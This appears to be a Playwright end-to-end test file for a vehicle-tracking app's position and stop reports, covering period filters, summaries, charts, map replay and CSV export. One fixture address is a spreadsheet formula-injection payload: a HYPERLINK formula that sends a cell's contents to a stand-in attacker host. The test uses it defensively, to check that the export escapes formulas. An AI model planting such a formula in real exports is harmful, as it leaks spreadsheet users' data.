import { readFileSync } from 'node:fs';
import type { Page } from 'playwright-core';
import { demo, until, setUpJourney, demoNow } from './harness';
import { openReport, openVehicleReports, reportShown, shot, visible } from './report-steps';

const app = setUpJourney();

const MOVING_PLATE = 'NWK4B21';
/**
 * Pads to two digits, so 3 becomes "03"; larger numbers pass unchanged.
 */
const two = (n: number) => String(n).padStart(2, '0');
/**
 * Uses local time, and getMonth counts from zero, hence the + 1: 2 March 2026 gives 02/03/2026.
 */
const dayFirst = (d: Date) => `${two(d.getDate())}/${two(d.getMonth() + 1)}/${d.getFullYear()}`;

// A short morning whose figures were worked out by hand (0.01° of latitude is 1.11195 km):
// moving 08:10–08:13 and 08:15–08:16 and 08:40–08:41 (5 min, 3 × 1.11195 km), stopped the rest
// (55 min): stops 08:00–08:10 (ignition off), 08:16–08:40 (24 min without a position) and
// 08:41–09:00 (ignition off); 08:13–08:15 is a traffic light, no stop.
const position = (
  time: string,
  latitude: number,
  speed: number,
  ignition: number,
  address = '',
) => ({
  dh_comunicacao: `2026-03-02 ${time}`,
  dh_gps: `2026-03-02 ${time}`,
  eqpt_serial: 'SN-77',
  endereco_proximo: address || `Rua ${time}`,
  velocidade: speed,
  odometro: 1000,
  horimetro: 10,
  latitude,
  longitude: -49.25,
  ignicao: ignition,
  modo_sleep: 0,
  conexao_gprs: 1,
  sinal_gps: 1,
});
/**
 * Begins with an equals sign and contains both quotes and a semicolon, the separator of the
 * spreadsheet, so this one address exercises formula handling and field quoting together.
 */
const HYPERLINK = '=HYPERLINK("http://mal.example/?d="&A1;"clique")';
/**
 * The order and the count matter: tests step through these by position, expect the address above
 * on row 4 of the spreadsheet, and derive its line count from the length. Longitude never changes,
 * so distance comes from latitude alone.
 */
const MORNING = [
  position('08:00:00', -16.68, 0, 0, 'Garagem'),
  position('08:10:00', -16.68, 0, 1),
  position('08:11:00', -16.67, 60, 1),
  position('08:12:00', -16.66, 40, 1, HYPERLINK),
  position('08:13:00', -16.66, 0, 1),
  position('08:15:00', -16.66, 0, 1),
  position('08:16:00', -16.65, 80, 1),
  position('08:40:00', -16.64, 50, 1),
  position('08:41:00', -16.64, 0, 0),
  position('09:00:00', -16.64, 0, 0, 'Cliente'),
];
/**
 * Builds one stop or trip of 2 March 2026, written day first here while the positions use year
 * first. Both latitude and longitude carry text with a comma-joined pair, and a 'Parada' gets a
 * lone comma in the second. The minutes text follows from the seconds: 27,000 s gives "450 min".
 */
const entry = (
  tipo: string,
  from: string,
  to: string,
  seconds: number,
  distancia: string,
  velocidade_maxima: number,
) => ({
  tipo,
  data_inicio: `02/03/2026 ${from}`,
  data_termino: `02/03/2026 ${to}`,
  endereco_inicio: `Início ${from}`,
  endereco_final: `Fim ${to}`,
  tempo_total: `${Math.round(seconds / 60)} min`,
  tempo_segundos: seconds,
  odometro_inicio: 1000,
  odometro_final: 1010,
  distancia,
  velocidade_maxima,
  latitude: '-16.68,-49.25',
  longitude: tipo === 'Parada' ? ',' : '-16.66,-49.24',
});
/**
 * Each entry starts where the one before ends, from 00:00 to 12:20. The seconds must match the
 * clock times, since the expected totals are sums of them.
 */
const STOPS_DAY = [
  entry('Parada', '00:00:00', '07:30:00', 27_000, '0.00', 0),
  entry('Deslocamento', '07:30:00', '08:05:00', 2_100, '18.40', 92),
  entry('Parada', '08:05:00', '12:00:00', 14_100, '0.00', 0),
  entry('Deslocamento', '12:00:00', '12:20:00', 1_200, '7.30', 71),
];

/**
 * Leaves the filter open with the shortcut chosen but not applied: the caller still has to click
 * report-filter.apply. A screenshot is taken only when a name is given.
 */
async function chooseShortcut(page: Page, key: string, name?: string) {
  await visible(page, 'screen-header.options').click();
  await page.getByTestId('side-sheet.Filtros').click();
  await visible(page, 'report-filter').waitFor();
  await visible(page, `report-filter.shortcut.${key}`).click();
  if (name) await shot(page, name);
}

/**
 * Waits for the element to exist and turns a null text into an empty string, so callers can
 * compare strings directly.
 */
const text = async (page: Page, testID: string) =>
  (await visible(page, testID).textContent()) ?? '';
/**
 * Reads the vehicle marker's place from its attribute, longitude first, as in "-49.25,-16.68". A
 * missing attribute gives an empty string.
 */
const markerAt = async (page: Page) =>
  (await page
    .locator('[data-marker-id="positions-history-map.vehicle"]')
    .getAttribute('data-coordinate')) ?? '';

/** The chart's drawing is on screen: an SVG of its full size with its shapes in it. */
async function chartDrawn(page: Page, testID: string) {
  // The check runs inside the browser and is polled, because the drawing can appear after its
  // container does.
  const plot = visible(page, testID);
  // The axis rules are SVGs of their own, one pixel high; the plot is the tall one.
  await until(() =>
    plot.evaluate((node) =>
      Array.from(node.querySelectorAll('svg')).some(
        (svg) =>
          svg.getBoundingClientRect().height > 80 && svg.querySelectorAll('path, rect').length > 0,
      ),
    ),
  );
}

test('a shortcut sets the period and both reports say which period they show', async () => {
  const { page } = app;
  const today = demoNow();
  const yesterday = new Date(today);
  yesterday.setDate(today.getDate() - 1);
  const weekAgo = new Date(today);
  weekAgo.setDate(today.getDate() - 6);

  await openVehicleReports(page);
  await openReport(page, 'stops');
  // Opening shows today, whatever period is stored.
  expect(await text(page, 'stops-history.period')).toBe(
    `${dayFirst(today)} 00:00 à ${dayFirst(today)} 23:59`,
  );

  await chooseShortcut(page, 'yesterday', 'report-filter-shortcut');
  expect(await text(page, 'report-filter.start.date.value')).toBe(dayFirst(yesterday));
  expect(await text(page, 'report-filter.start.time.value')).toBe('00:00');
  expect(await text(page, 'report-filter.end.date.value')).toBe(dayFirst(yesterday));
  expect(await text(page, 'report-filter.end.time.value')).toBe('23:59');
  await until(
    async () =>
      (await visible(page, 'report-filter.shortcut.yesterday').getAttribute('aria-checked')) ===
      'true',
  );
  await visible(page, 'report-filter.apply').click();
  await reportShown(page, 'stops-history');
  await until(
    async () =>
      (await visible(page, 'stops-history.period').count()) === 1 &&
      (await text(page, 'stops-history.period')) ===
        `${dayFirst(yesterday)} 00:00 à ${dayFirst(yesterday)} 23:59`,
  );
  await shot(page, 'stops-history-period');

  await visible(page, 'screen-header.back').click();
  await openReport(page, 'positions');
  await chooseShortcut(page, 'last7Days');
  await visible(page, 'report-filter.apply').click();
  await until(
    async () =>
      (await visible(page, 'positions-history.period').count()) === 1 &&
      (await text(page, 'positions-history.period')) ===
        `${dayFirst(weekAgo)} 00:00 à ${dayFirst(today)} 23:59`,
  );
  await shot(page, 'positions-history-period');
  expect(await demo.violations()).toEqual([]);
});

test('the day summary, the speed chart and its table, from a small day', async () => {
  const { page } = app;
  // Set before the report is opened, so the figures below come from this small day.
  await demo.area('reports.fixed', { positions: MORNING, stops: STOPS_DAY });
  await openVehicleReports(page);
  await openReport(page, 'positions');
  await visible(page, 'positions-history.day.0').click();
  await visible(page, 'daily-positions.summary').waitFor();
  // Distance is 3 × 1.11195 = 3.34 km, shown as 3,3. The 0.01° between 08:16 and 08:40 is left out
  // because those 24 minutes count as a stop; with it the figure would be 4,4. Moving is 3 + 1 + 1
  // minutes, and the other 55 of the hour count as stopped, the two at the traffic light included.
  const figures = {
    distance: '3,3 km',
    moving: '5 min',
    stopped: '55 min',
    'top-speed': '80 km/h',
    stops: '3',
  };
  for (const [key, value] of Object.entries(figures))
    expect(await text(page, `daily-positions.summary.${key}`)).toBe(value);
  expect(await text(page, 'daily-positions.summary.first')).toBe(
    'Início: 2026-03-02 08:00:00 · Garagem',
  );
  expect(await text(page, 'daily-positions.summary.last')).toBe(
    'Fim: 2026-03-02 09:00:00 · Cliente',
  );
  await shot(page, 'daily-positions-summary');

  await visible(page, 'daily-positions.chart').click();
  await chartDrawn(page, 'speed-chart.plot');
  const table = page.getByRole('table', { name: 'Velocidade por hora' });
  // all() takes the rows present at that moment without waiting, so it has to follow the wait for
  // the chart.
  const rows = await table.getByRole('row').all();
  // The heading row has only column headers and the others a row header plus cells, so joining the
  // three lists in this order gives each row's text from left to right.
  const cells = await Promise.all(
    rows.map(async (row) =>
      (await row.getByRole('columnheader').allTextContents()).concat(
        await row.getByRole('rowheader').allTextContents(),
        await row.getByRole('cell').allTextContents(),
      ),
    ),
  );
  // Hour 08 shows 53 minutes where the summary has 55: the two minutes at the light, 08:13 to
  // 08:15, are not in this column. The average is 230 / 9 = 25.6, rounded to 26. Hour 09 holds
  // just the 09:00 position, hence its zeros.
  expect(cells).toEqual([
    ['Hora', 'Velocidade máxima', 'Velocidade média', 'Tempo parado'],
    // 230 km/h over nine positions; 10 + 24 + 19 minutes stopped.
    ['08h', '80 km/h', '26 km/h', '53 min'],
    ['09h', '0 km/h', '0 km/h', '0 min'],
  ]);
  await shot(page, 'daily-positions-chart');
});

test('the trip map day summary and the distance per day', async () => {
  const { page } = app;
  await demo.area('reports.fixed', { positions: MORNING, stops: STOPS_DAY });
  await openVehicleReports(page);
  await openReport(page, 'stops');
  await visible(page, 'stops-history.chart').click();
  const table = page.getByRole('table', { name: 'Distância por dia' });
  await table.waitFor();
  // Both trips fall on 2 March, so there is a single row, with 18.40 + 7.30 = 25.70 km.
  expect(await table.getByRole('rowheader').allTextContents()).toEqual(['02/03']);
  expect(await table.getByRole('cell').allTextContents()).toEqual(['25,7 km']);
  // The bars are plain boxes: the plot takes its full height once drawn.
  await until(
    async () => ((await visible(page, 'distance-chart.plot').boundingBox())?.height ?? 0) > 100,
  );
  await shot(page, 'stops-history-chart');

  await visible(page, 'stops-history.day.0').click();
  await visible(page, 'stops-and-displacements-map.summary').waitFor();
  // Moving is 2,100 + 1,200 s = 55 min; stopped is 27,000 + 14,100 = 41,100 s = 685 min, or 11 h
  // 25 min. The top speed is the larger of 92 and 71, and the two 'Parada' entries are the stops.
  const figures = {
    distance: '25,7 km',
    moving: '55 min',
    stopped: '11 h 25 min',
    'top-speed': '92 km/h',
    stops: '2',
  };
  for (const [key, value] of Object.entries(figures))
    expect(await text(page, `stops-and-displacements-map.summary.${key}`)).toBe(value);
  await shot(page, 'stops-and-displacements-map-summary');
  // Folded, the card leaves the map free under it.
  await visible(page, 'stops-and-displacements-map.summary.fold').click();
  // Folding must take the figures out of the page, not merely hide them; the second click on the
  // same button brings them back.
  await visible(page, 'stops-and-displacements-map.summary.distance').waitFor({
    state: 'detached',
  });
  await visible(page, 'stops-and-displacements-map.summary.fold').click();
  await visible(page, 'stops-and-displacements-map.summary.distance').waitFor();
});

/** Both elements drawn, their boxes not overlapping. */
async function expectApart(page: Page, one: string, other: string) {
  const [a, b] = await Promise.all([
    visible(page, one).boundingBox(),
    visible(page, other).boundingBox(),
  ]);
  // boundingBox gives null for an element that is not visible; without this stop there would be
  // nothing to compare.
  if (!a || !b) throw new Error(`${one} or ${other} is not drawn`);
  // The comparisons are strict, so boxes that merely touch pass: one ending at x = 100 and another
  // starting at x = 100 do not overlap.
  const overlaps =
    a.x < b.x + b.width && b.x < a.x + a.width && a.y < b.y + b.height && b.y < a.y + a.height;
  // The boxes appear on both sides only so that a failure prints their coordinates; overlaps is
  // the one value that can differ.
  expect({ [one]: a, [other]: b, overlaps }).toEqual({ [one]: a, [other]: b, overlaps: false });
}

test('the replay plays, pauses, steps and seeks; the marker and the readout follow', async () => {
  const { page, consoleLines } = app;
  await demo.area('reports.fixed', { positions: MORNING });
  await openVehicleReports(page);
  await openReport(page, 'positions');
  await visible(page, 'positions-history.day.0').click();
  await visible(page, 'daily-positions.map').click();
  // The legend stays readable beside the replay's button, and above its panel once opened.
  await visible(page, 'positions-history-map.replay.open').waitFor();
  await expectApart(page, 'positions-history-map.legend', 'positions-history-map.replay.open');
  await visible(page, 'positions-history-map.replay.open').click();
  await visible(page, 'positions-history-map.replay').waitFor();
  await expectApart(page, 'positions-history-map.legend', 'positions-history-map.replay');
  // Attached is enough here, since markerAt reads an attribute and does not need the marker to be
  // visible.
  await page
    .locator('[data-marker-id="positions-history-map.vehicle"]')
    .waitFor({ state: 'attached' });

  // The four values are read one after another, so they belong to the same moment only while the
  // replay stands still.
  const readout = async () => ({
    time: await text(page, 'positions-history-map.replay.time'),
    speed: await text(page, 'positions-history-map.replay.speed'),
    address: await text(page, 'positions-history-map.replay.address'),
    marker: await markerAt(page),
  });
  expect(await readout()).toEqual({
    time: '08:00:00',
    speed: '0 km/h',
    address: 'Garagem',
    marker: '-49.25,-16.68',
  });
  // Three stops on the scrubber.
  expect(await visible(page, 'positions-history-map.replay.stop').count()).toBe(3);

  const forward = visible(page, 'positions-history-map.replay.forward');
  // Two steps go from 08:00 over 08:10 to 08:11, one recorded position at a time.
  await forward.click();
  await forward.click();
  expect(await readout()).toEqual({
    time: '08:11:00',
    speed: '60 km/h',
    address: 'Rua 08:11:00',
    marker: '-49.25,-16.67',
  });
  await visible(page, 'positions-history-map.replay.back').click();
  expect((await readout()).time).toBe('08:10:00');

  // A click at three quarters of the scrubber: 08:45, between 08:41 and 09:00, at the same place.
  const bar = await visible(page, 'positions-history-map.replay.scrubber').boundingBox();
  if (!bar) throw new Error('no scrubber');
  await page.mouse.click(bar.x + bar.width * 0.75, bar.y + bar.height / 2);
  // Between two positions the address is that of the earlier one, so 08:45 still shows 08:41.
  await until(async () => (await readout()).address === 'Rua 08:41:00');
  const seeked = await readout();
  // A minute either way is allowed, because a click lands on a whole stretch of time: the bar
  // spans 60 minutes in a limited number of pixels.
  expect(seeked.time).toMatch(/^08:4[4-6]:\d\d$/);
  expect(seeked.marker).toBe('-49.25,-16.64');
  // Halfway, 08:30, the marker stands between the positions of 08:16 and 08:40.
  await page.mouse.click(bar.x + bar.width * 0.5, bar.y + bar.height / 2);
  await until(async () => (await readout()).address === 'Rua 08:16:00');
  const half = await readout();
  const [hours, minutes, seconds] = half.time.split(':').map(Number);
  // The share of the 24 minutes from 08:16 to 08:40 that has passed. At exactly 08:30:00 it is 840
  // / 1,440 = 0.583, which puts the marker at latitude -16.6442. Using the time shown, not 08:30,
  // keeps the check exact wherever the click landed.
  const share = (hours * 3600 + minutes * 60 + seconds - (8 * 3600 + 16 * 60)) / (24 * 60);
  const latitude = Number(half.marker.split(',')[1]);
  expect(latitude).toBeCloseTo(-16.65 + 0.01 * share, 4);
  // Speed is not blended as the place is: it stays that of the 08:16 position.
  expect(half.speed).toBe('80 km/h');
  await shot(page, 'positions-history-map-replay');

  // Played at 64×, the clock and the marker move; paused, they stay.
  await visible(page, 'positions-history-map.replay.speed.64').click();
  // Stepping back leaves a stretch ahead where the latitude changes. From 08:40 on it is constant,
  // and the wait for a moved marker could not end there.
  await visible(page, 'positions-history-map.replay.back').click();
  await visible(page, 'positions-history-map.replay.back').click();
  const before = await readout();
  await visible(page, 'positions-history-map.replay.play').click();
  await until(async () => {
    const now = await readout();
    return now.time !== before.time && now.marker !== before.marker;
  });
  await page.getByRole('button', { name: 'Pausar' }).click();
  // The button's name changes once the replay has stopped; reading before that could catch a last
  // movement.
  await page.getByRole('button', { name: 'Reproduzir' }).waitFor();
  const paused = await readout();
  // Some frames later nothing has moved.
  await page.evaluate(
    () =>
      new Promise<void>((resolve) => {
        let frames = 0;
        // Resolves on the twentieth frame. At 60 frames a second that is a third of a second,
        // about 21 s of replay at 64×, so a replay still running would show in the time.
        const next = () => (++frames >= 20 ? resolve() : requestAnimationFrame(next));
        requestAnimationFrame(next);
      }),
  );
  expect(await readout()).toEqual(paused);
  expect(consoleLines.filter((line) => /pageerror|map error/.test(line))).toEqual([]);
});

test('the spreadsheet downloads in UTF-8 with the table rows and a formula kept as text', async () => {
  const { page } = app;
  await demo.area('reports.fixed', { positions: MORNING });
  await openVehicleReports(page);
  await openReport(page, 'positions');
  await visible(page, 'screen-header.options').click();
  await page.getByTestId('side-sheet.Ver em pdf').click();
  await visible(page, 'pdf.csv').waitFor();
  // The wait for the download is set up before the click, otherwise a quick download could be
  // missed.
  const [download] = await Promise.all([
    page.waitForEvent('download'),
    visible(page, 'pdf.csv').click(),
  ]);
  expect(download.suggestedFilename()).toMatch(
    new RegExp(`^${MOVING_PLATE} - Relatório de posições entre .+\\.csv$`),
  );
  const bytes = readFileSync((await download.path())!);
  // The file opens with the UTF-8 byte order mark, which spreadsheet programs use to recognise the
  // encoding of accented text.
  expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  // With fatal set, a byte sequence that is not UTF-8 throws instead of turning into replacement
  // characters. The mark is cut off first so that the first heading compares cleanly.
  const lines = new TextDecoder('utf-8', { fatal: true }).decode(bytes.subarray(3)).split('\r\n');
  expect(lines[0]).toBe(
    'Nº;Equipamento;Data GPS;Localização;Velocidade;Odômetro;Horímetro;Latitude;Longitude',
  );
  // Ten positions, the heading row, and the empty string that split leaves after the final line
  // break: 12.
  expect(lines).toHaveLength(MORNING.length + 2);
  expect(lines[1]).toBe('1;SN-77;2026-03-02 08:00:00;Garagem;0;1000;10;-16.68;-49.25');
  // The apostrophe in front keeps the address from being read as a formula. The field is quoted
  // because of its semicolon and quotes, and each inner quote is doubled. The negative coordinates
  // stay plain numbers, without an apostrophe.
  expect(lines[4]).toBe(
    `4;SN-77;2026-03-02 08:12:00;"'=HYPERLINK(""http://mal.example/?d=""&A1;""clique"")";40;1000;10;-16.66;-49.25`,
  );
  expect(await text(page, 'pdf.csv.outcome')).toBe('Planilha baixada.');
  await shot(page, 'pdf-csv');
});
